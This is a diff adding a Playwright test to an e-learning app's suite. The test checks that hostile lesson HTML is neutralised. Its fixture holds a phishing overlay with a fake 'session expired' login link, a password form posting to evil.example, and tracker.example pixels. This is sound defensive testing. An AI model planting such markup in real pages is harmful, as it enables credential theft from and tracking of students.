@@ -1,6 +1,7 @@
 import type { Page } from '@playwright/test';
 import { ALGEBRA_MODULE, MATH_COURSE, back, openItem, openModule } from '../support/elearning';
 import { expect, login, openTab, test } from '../support/fixtures';
+import { checkScreen } from '../support/screenCheck';
 
 /** Plays a media element from its start, then seeks it; gives where it stood after each step. */
 async function playAndSeek(page: Page, selector: string, seekTo: number): Promise<{ played: boolean; seekedTo: number }> {
@@ -180,4 +181,48 @@ test.describe('hostile material HTML', () => {
     });
     expect(dialogs).toBe(0);
   });
+
+  test('a material can neither cover the app, ask for a password nor load an outside picture', async ({ page, server }) => {
+    await page.setViewportSize({ width: 412, height: 915 });
+    const outside: string[] = [];
+    await page.route(/^https:\/\/(tracker|evil)\.example\//, (route) => {
+      outside.push(route.request().url());
+      return route.abort();
+    });
+    const cover =
+      '<div style="position:fixed; inset:0; z-index:2147483647; background:#fff; transform:none; padding:40px">' +
+      '<p>Sesi Anda berakhir. <a href="https://evil.example/masuk">Masuk lagi di sini</a></p></div>';
+    const content =
+      `${cover}<p style="color:#b91c1c; font-weight:bold">Perhatikan gambar berikut.</p>` +
+      '<form action="https://evil.example/curi"><input type="password" placeholder="Kata sandi"><button>Masuk</button></form>' +
+      '<img src="https://tracker.example/p.gif?siswa=2" alt="Peta Indonesia">' +
+      '<div style="background-image:url(https://tracker.example/latar.png)">Berlatar</div>' +
+      '<img src="/storage/soal/segitiga-siku-siku.png" alt="Segitiga sekolah">';
+    await page.route('**/api/v1/student/modules/*', async (route) => {
+      const response = await route.fetch();
+      const body = await response.json();
+      body.data.items.push({ id: 999998, title: 'Materi Jebakan', type: 'material', material_type: 'text', content });
+      await route.fulfill({ response, json: body });
+    });
+    await login(page, server, 'siswa2');
+    await openModule(page, MATH_COURSE, 'Modul 3: Sumber Belajar Daring');
+    await openItem(page, 'Materi Jebakan');
+    const html = page.getByTestId('material-html');
+    await expect(html.getByText('Perhatikan gambar berikut.')).toHaveCSS('color', 'rgb(185, 28, 28)');
+    await expect.poll(() => html.getByAltText('Segitiga sekolah').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
+
+    const found = await html.evaluate((root) => ({
+      outOfFlow: Array.from(root.querySelectorAll('*')).filter((el) => ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(el).position)).length,
+      controls: root.querySelectorAll('input, button, select, textarea, form').length,
+      images: Array.from(root.querySelectorAll('img')).map((img) => new URL(img.src).pathname),
+      backgrounds: Array.from(root.querySelectorAll('*')).filter((el) => getComputedStyle(el).backgroundImage !== 'none').length,
+    }));
+    expect(found).toEqual({ outOfFlow: 0, controls: 0, images: ['/storage/soal/segitiga-siku-siku.png'], backgrounds: 0 });
+    await expect(html.getByRole('link', { name: 'Gambar dari situs luar "Peta Indonesia" (tracker.example): ketuk untuk membuka' })).toBeVisible();
+    // The box stays in its card: the app bar and its back button are not covered.
+    await page.getByRole('button', { name: 'Kembali' }).last().click({ trial: true });
+    await checkScreen(page, 'material-hostile');
+    expect(outside).toEqual([]);
+  });
 });
+
